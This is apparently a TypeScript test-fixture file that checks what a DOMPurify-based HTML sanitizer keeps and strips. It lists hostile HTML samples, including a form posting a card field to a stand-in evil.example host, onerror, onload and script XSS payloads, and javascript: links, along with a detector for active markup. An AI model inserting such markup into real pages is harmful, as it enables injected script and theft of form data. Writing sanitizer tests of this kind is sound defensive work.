// Hostile and harmless service texts and what the sanitizing sink makes of them. The unit tests
// run them through the DOMPurify path under jsdom, the browser tests through the browser's own
// sanitizer and through DOMPurify in Chromium: both paths are held to the same results.

/** A form with every kind of control, and a text inside it that goes with the form. */
export const FORM_MARKUP =
  '<form action="https://evil.example/steal" method="post"><b>Vind</b>' +
  '<input name="card" value="4111"><button formaction="https://evil.example/b">Send</button>' +
  '<select name="s"><option>1</option></select><textarea name="t">t</textarea>' +
  '<label>l</label><fieldset><legend>g</legend></fieldset></form>';

/** Controls outside a form, which a form elsewhere in the document could still submit. */
export const LOOSE_CONTROLS =
  '<input form="x" name="a"><button formaction="https://evil.example/c" type="submit">B</button>' +
  '<select form="x"><option>o</option></select><textarea form="x">y</textarea>';

/** Every kind of active markup beside markup that stays. */
export const HOSTILE_TEXT =
  `<b>Ost</b> &amp; <i>skinke</i>${FORM_MARKUP}${LOOSE_CONTROLS}` +
  '<img src="x" onerror="alert(1)"><script>alert(2)</script><a href="javascript:alert(3)">j</a>' +
  '<style>body{display:none}</style><iframe src="https://evil.example"></iframe>';

/** What a sink shows of HOSTILE_TEXT. */
export const HOSTILE_RESULT = '<b>Ost</b> &amp; <i>skinke</i><img src="x"><a>j</a>';

/** Input → the markup the sink inserts, exactly. */
export const SINK_CASES: ReadonlyArray<[string, string, string]> = [
  ['hostile text', HOSTILE_TEXT, HOSTILE_RESULT],
  ['a form goes with its content', `før${FORM_MARKUP}efter`, 'førefter'],
  ['loose controls go', `a${LOOSE_CONTROLS}b`, 'ab'],
  [
    'form attributes go from allowed elements',
    '<a href="/t" formaction="/x" action="/y">t</a>',
    '<a href="/t" target="_blank" rel="noopener noreferrer">t</a>',
  ],
  [
    'event handlers and scripts',
    '<b onclick="x()">b</b><svg onload="x()"><script>y()</script></svg>',
    '<b>b</b><svg></svg>',
  ],
  [
    'addresses outside the schemes',
    '<a href=" javascript:x()">1</a><a href="data:text/html,x">2</a><a href="vbscript:x">3</a><img src="data:image/png;base64,AA">',
    '<a>1</a><a>2</a><a>3</a><img src="data:image/png;base64,AA">',
  ],
  [
    'links open outside the app',
    '<a href="https://kestrow.dk/vilkaar" target="_self" rel="opener">vilkår</a> <a href="mailto:k@kestrow.dk">mail</a>',
    '<a href="https://kestrow.dk/vilkaar" target="_blank" rel="noopener noreferrer">vilkår</a> <a href="mailto:k@kestrow.dk" target="_blank" rel="noopener noreferrer">mail</a>',
  ],
  [
    'ids and names go, so a text cannot take an element of the shell',
    '<span id="one_page_content" name="x" class="c" data-n="1">t</span>',
    '<span class="c" data-n="1">t</span>',
  ],
  [
    'formatting, lists and tables stay; a style attribute goes',
    '<h2>Vilkår</h2><p style="color:red">Pris <strong>10</strong><br>kr.</p><ul><li>a</li></ul><table><tbody><tr><td colspan="2">c</td></tr></tbody></table>',
    '<h2>Vilkår</h2><p>Pris <strong>10</strong><br>kr.</p><ul><li>a</li></ul><table><tbody><tr><td colspan="2">c</td></tr></tbody></table>',
  ],
  [
    'an inline SVG barcode stays',
    '<svg viewBox="0 0 20 10" xmlns="http://www.w3.org/2000/svg"><rect width="100%" height="100%" fill="#FFFFFF"/><path stroke="#000000" stroke-width="2" d="M2 8L2 1"/><text x="10" y="9" text-anchor="middle" font-size="3">K1-7</text></svg>',
    '<svg viewBox="0 0 20 10"><rect width="100%" height="100%" fill="#FFFFFF"></rect><path stroke="#000000" stroke-width="2" d="M2 8L2 1"></path><text x="10" y="9" text-anchor="middle" font-size="3">K1-7</text></svg>',
  ],
  [
    'elements in the wrong namespace go',
    '<rect width="1">r</rect><svg><a href="/x">s</a><foreignObject><b>f</b></foreignObject></svg>',
    '<svg></svg>',
  ],
  [
    'style sheets, frames, objects and comments go',
    'a<style>*{}</style><iframe></iframe><object data="x"></object><embed src="x"><!-- c -->b',
    'ab',
  ],
  ['plain text and entities', 'Øl &amp; vand 5 &lt; 7', 'Øl &amp; vand 5 &lt; 7'],
];

/**
 * The active markup under `root`: form elements and controls, scripts, frames, handlers and
 * form addresses. Self-contained, so that browser tests can run it in the page.
 */
export function activeMarkupIn(root: ParentNode): string[] {
  const found: string[] = [];
  const tags =
    'form, input, button, select, textarea, option, label, fieldset, script, style, iframe, object, embed';
  for (const element of root.querySelectorAll(tags)) found.push(element.localName);
  for (const element of root.querySelectorAll('*')) {
    for (const attribute of element.attributes) {
      const name = attribute.name.toLowerCase();
      const value = attribute.value.replace(/\s/g, '').toLowerCase();
      if (name.startsWith('on') || name === 'action' || name === 'formaction' || name === 'form') {
        found.push(`${element.localName}[${name}]`);
      } else if ((name === 'href' || name === 'src') && value.startsWith('javascript:')) {
        found.push(`${element.localName}[${name}=javascript:]`);
      }
    }
  }
  return found;
}
